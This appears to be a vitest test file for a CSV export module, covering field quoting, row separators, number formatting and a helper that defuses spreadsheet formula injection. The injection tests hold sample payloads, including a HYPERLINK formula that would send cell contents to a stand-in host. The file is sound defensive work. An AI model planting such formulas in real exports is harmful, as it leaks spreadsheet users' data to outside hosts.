/*
 * Checks the CSV writer and the helpers that turn values into fields, first against exact texts,
 * then against independent libraries: csv-stringify writes the same rows for comparison, and
 * csv-parse reads a file back. Where both layers are used, a helper makes the text first and
 * `csvText` quotes it afterwards.
 */
import { parse } from 'csv-parse/sync';
import { stringify } from 'csv-stringify/browser/esm/sync';
import { describe, expect, it } from 'vitest';
import { booleanField, csvText, integerField, realField, textField } from './csv';

describe('csvText', () => {
  it.each([
    ['a comma', 'a,b', '"a,b"'],
    ['a double quote, doubled inside quotes', 'say "hi"', '"say ""hi"""'],
    ['a lone line feed', 'a\nb', '"a\nb"'],
    ['a lone carriage return', 'a\rb', '"a\rb"'],
    ['a carriage return and line feed', 'a\r\nb', '"a\r\nb"'],
    ['nothing special', 'plain text', 'plain text'],
    ['an empty field', '', ''],
    ['leading and trailing spaces', ' x ', ' x '],
    ['a semicolon and a tab', 'a;b\tc', 'a;b\tc'],
  ])('writes a field with %s', (_what, field, written) => {
    // The neighbour after the field shows that the separator falls outside the closing quote; for
    // the empty field the second row is just ",next".
    expect(csvText([['h'], [field, 'next']])).toBe(`h\r\n${written},next`);
  });

  it('separates rows with "\\r\\n" and puts no line end after the last row', () => {
    expect(
      csvText([
        ['a', 'b'],
        ['1', '2'],
        ['3', '4'],
      ]),
    ).toBe('a,b\r\n1,2\r\n3,4');
  });

  it('writes a header-only file as the header row alone', () => {
    expect(csvText([['No', 'id', 'Timestamp']])).toBe('No,id,Timestamp');
  });

  it('agrees with an independent CSV writer set to the same format', () => {
    // The first row gathers fields that need quotes and two that do not, the empty one and the
    // spaced one. A lone double quote becomes four: it is doubled, then enclosed. Nothing in the
    // second row needs quotes.
    const rows = [
      ['a,b', 'say "hi"', 'a\nb', 'a\rb', 'a\r\nb', '', ' x ', '"', ',', '\n'],
      ['1.0', 'NaN', '-Infinity', '1e-7', 'Zoë', '=1+2', '#', "'", '\t', ';'],
    ];
    // `eof: false` drops the library's line end after the last row, which `csvText` does not write
    // either.
    const options = { record_delimiter: '\r\n', quote_record_delimiter: true, eof: false } as const;
    expect(csvText(rows)).toBe(stringify(rows, options));
  });

  it('keeps text outside ASCII as it is', () => {
    expect(csvText([['Müller', 'Zoë', '李']])).toBe('Müller,Zoë,李');
  });
});

describe('textField', () => {
  // The first character alone decides: the phone number is no formula, yet its plus sign earns it
  // the apostrophe.
  it.each([
    ['=1+2', "'=1+2"],
    ['+33 6 12 34 56 78', "'+33 6 12 34 56 78"],
    ['-2+3', "'-2+3"],
    ['@SUM(A1)', "'@SUM(A1)"],
    ['\tcmd', "'\tcmd"],
    ['\rcmd', "'\rcmd"],
    ['=HYPERLINK("http://x.example/?q="&A1,"open")', '\'=HYPERLINK("http://x.example/?q="&A1,"open")'],
  ])('makes %j read as text: %j', (typed, written) => {
    expect(textField(typed)).toBe(written);
  });

  // A sign further in, even after one space, does not count, and a text that already begins with
  // an apostrophe gets no second one.
  it.each(['Dupont', 'a=b', ' =1', '', "'quoted", 'Zoë', '李', '2024-03-05 14:07'])(
    'leaves %j as it is',
    (typed) => {
      expect(textField(typed)).toBe(typed);
    },
  );

  it('regression: formulas typed into names and notes reach the file as text, and read back as typed', () => {
    const typed = ['=1+2', '@SUM(A1)', '=HYPERLINK("http://x.example/?q="&A1,"open")', '-1', 'Marie'];
    const file = csvText([['a', 'b', 'c', 'd', 'e'], typed.map(textField)]);
    // With `relax_quotes` off, the parser rejects a stray quote inside an unquoted field, so the
    // HYPERLINK cell must have been enclosed and its quotes doubled. The header row is skipped.
    const [, cells] = parse(file, { relax_quotes: false }) as string[][];
    for (const cell of cells!) expect(cell).not.toMatch(/^[=+\-@\t\r]/);
    // Removing one leading apostrophe restores the input because none of the typed texts begins
    // with one.
    expect(cells!.map((c) => c.replace(/^'/, ''))).toEqual(typed);
  });
});

describe('fields', () => {
  // JavaScript switches to exponent form below 1e-6 and from 1e21 on, hence the pairs around those
  // limits. Negative zero has its own case because `String(-0)` drops the sign.
  it.each([
    [1, '1.0'],
    [0.1, '0.1'],
    [-2.5, '-2.5'],
    [0.000001, '0.000001'],
    [1e-7, '1e-7'],
    [-1e-7, '-1e-7'],
    [1e21, '1e+21'],
    [123456789012345680000, '123456789012345680000.0'],
    [-0, '-0.0'],
    [Number.NaN, 'NaN'],
    [Infinity, 'Infinity'],
    [-Infinity, '-Infinity'],
  ])('writes the real %s as %s', (value, text) => {
    expect(realField(value)).toBe(text);
    // Figures pass through unquoted, and negative ones gain no apostrophe, since they do not go
    // through `textField`.
    expect(csvText([[realField(value)]])).toBe(text);
  });

  it('writes integers in plain decimal and booleans as words', () => {
    expect([integerField(42), integerField(null), booleanField(true), booleanField(false)]).toEqual([
      '42',
      '',
      'true',
      'false',
    ]);
  });
});
